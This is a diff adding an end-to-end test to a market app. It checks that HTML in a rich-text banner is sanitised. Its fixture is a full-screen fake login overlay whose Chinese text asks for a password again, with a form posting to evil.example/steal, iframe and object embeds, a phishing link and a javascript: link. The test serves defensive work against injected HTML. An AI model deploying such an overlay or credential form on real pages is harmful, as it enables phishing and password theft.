@@ -144,4 +144,50 @@ describe('market pages', () => {
     if ((await paragraph.count()) > 0) expect(await paragraph.evaluate((el) => getComputedStyle(el).fontSize)).not.toBe('');
     await screenshot(page, 'market-news-article');
   });
+
+  it('shows a full-screen fake handed to the rich-text page in its address as harmless text in its box', async () => {
+    const fake = `<div id="fake" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background-color:#fff">
+      <p>登录已过期，请重新输入密码</p>
+      <form action="https://evil.example/steal"><input name="password" type="password"><button>登录</button></form>
+      <iframe src="https://evil.example/"></iframe><object data="https://evil.example/x"></object>
+      <a id="out" href="https://evil.example/phish" target="_top">立即验证</a> <a id="script" href="javascript:alert(1)">查看</a>
+    </div>`;
+    // The home carousel hands a rich-text banner's HTML to the page in its address.
+    const { sqlite } = e2e.server.ctx;
+    const saved = sqlite.prepare<[], { id: number; content: string }>('select id, content from banner where position = 2 and type = 1').all();
+    sqlite.prepare('update banner set content = ? where position = 2 and type = 1').run(fake);
+    try {
+      await new Promise((resolve) => setTimeout(resolve, 5500)); // past the banner list's short cache
+      const page = await enterHome();
+      await page.evaluate(() => {
+        const opened: string[] = [];
+        (window as unknown as { opened: string[] }).opened = opened;
+        window.open = (url) => {
+          opened.push(String(url));
+          return null;
+        };
+      });
+      await home(page).locator('.van-swipe-item').first().click();
+      await page.waitForURL(/\/pages\/home\/parse\?content=/);
+      const parse = page.locator('.shell-page[data-route="pages/home/parse"]');
+      await parse.locator('.rich-text p').first().waitFor();
+      await page.waitForTimeout(500);
+      await screenshot(page, 'market-rich-text-fake');
+
+      const text = parse.locator('.rich-text');
+      expect(await text.locator('form, input, button, iframe, object, embed').count()).toBe(0);
+      expect(await text.locator('#fake').evaluate((el) => [getComputedStyle(el).position, getComputedStyle(el).zIndex])).toEqual(['static', 'auto']);
+      // The app's own bar is still what the user sees and taps at the top of the screen.
+      const bar = await parse.locator('.nav-bar__text').boundingBox();
+      expect(await page.evaluate(([x, y]) => document.elementFromPoint(x!, y!)?.closest('.nav-bar') != null, [bar!.x + 2, bar!.y + 2])).toBe(true);
+
+      expect(await text.locator('#script').getAttribute('href')).toBeNull();
+      await text.locator('#out').click();
+      expect(await page.evaluate(() => (window as unknown as { opened: string[] }).opened)).toEqual(['https://evil.example/phish']);
+      expect(await currentRoute(page)).toBe('pages/home/parse');
+    } finally {
+      const restore = sqlite.prepare('update banner set content = ? where id = ?');
+      for (const row of saved) restore.run(row.content, row.id);
+    }
+  });
 });
